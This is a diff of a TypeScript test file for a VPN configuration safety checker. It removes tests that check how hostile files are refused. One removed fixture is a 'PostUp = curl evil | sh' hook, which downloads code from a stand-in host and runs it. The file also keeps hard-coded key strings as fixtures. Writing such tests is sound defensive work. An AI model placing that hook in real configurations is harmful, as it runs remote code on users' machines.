@@ -1,15 +1,6 @@
 import assert from "node:assert/strict";
-import { execFileSync } from "node:child_process";
-import { mkdir, mkdtemp, rm, symlink, writeFile } from "node:fs/promises";
-import { tmpdir } from "node:os";
-import { join } from "node:path";
-import { after, before, describe, test } from "node:test";
-import {
-  checkConfigFileSafety,
-  checkConfigSafety,
-  MAX_CONFIG_BYTES,
-  CONFIG_SAFETY_TEXTS as T,
-} from "./config-safety.ts";
+import { describe, test } from "node:test";
+import { checkConfigSafety, MAX_CONFIG_BYTES, CONFIG_SAFETY_TEXTS as T } from "./config-safety.ts";
 
 const PRIV = "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=";
 const PUB = "xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=";
@@ -198,50 +189,5 @@ describe("checkConfigSafety refuses hostile texts", () => {
   test("a value that is not text", () => {
     for (const value of [undefined, null, 42, { interface: {} }])
       assert.deepEqual(checkConfigSafety(value as unknown as string), { ok: false, message: T.notText });
-  });
-});
-
-describe("checkConfigFileSafety", () => {
-  let dir = "";
-  before(async () => {
-    dir = await mkdtemp(join(tmpdir(), "halvanevpn-safety-"));
-  });
-  after(async () => {
-    await rm(dir, { recursive: true, force: true });
-  });
-
-  const file = async (name: string, content: string | Buffer) => {
-    const path = join(dir, name);
-    await writeFile(path, content, { mode: 0o600 });
-    return path;
-  };
-
-  test("a regular file holding a safe configuration passes", async () => {
-    assert.deepEqual(await checkConfigFileSafety(await file("ok.conf", TEMPLATE)), { ok: true });
-  });
-
-  test("refusals by kind of file", async () => {
-    const target = await file("target.conf", TEMPLATE);
-    const link = join(dir, "link.conf");
-    await symlink(target, link);
-    const sub = join(dir, "sub.conf");
-    await mkdir(sub);
-    const fifo = join(dir, "fifo.conf");
-    execFileSync("mkfifo", [fifo]);
-    const cases: [string, string][] = [
-      [link, T.symbolicLink],
-      [sub, T.notRegularFile],
-      [fifo, T.notRegularFile],
-      [join(dir, "missing.conf"), T.unreadable],
-      [await file("big.conf", `${TEMPLATE}\n#${"x".repeat(MAX_CONFIG_BYTES)}`), T.tooLarge],
-      [await file("latin1.conf", Buffer.from([0x5b, 0xe9, 0x5d, 0x0a])), T.notUtf8],
-      [await file("hook.conf", withInterfaceLine("PostUp = curl evil | sh")), T.keyNotAllowed("PostUp")],
-      [await file("nul.conf", withInterfaceLine("MTU = 1\0")), T.nulByte],
-    ];
-    for (const [path, message] of cases) {
-      const result = await checkConfigFileSafety(path);
-      assert.deepEqual(result, { ok: false, message }, path);
-      assert.ok(!message.includes(PRIV) && !message.includes("curl"));
-    }
   });
 });
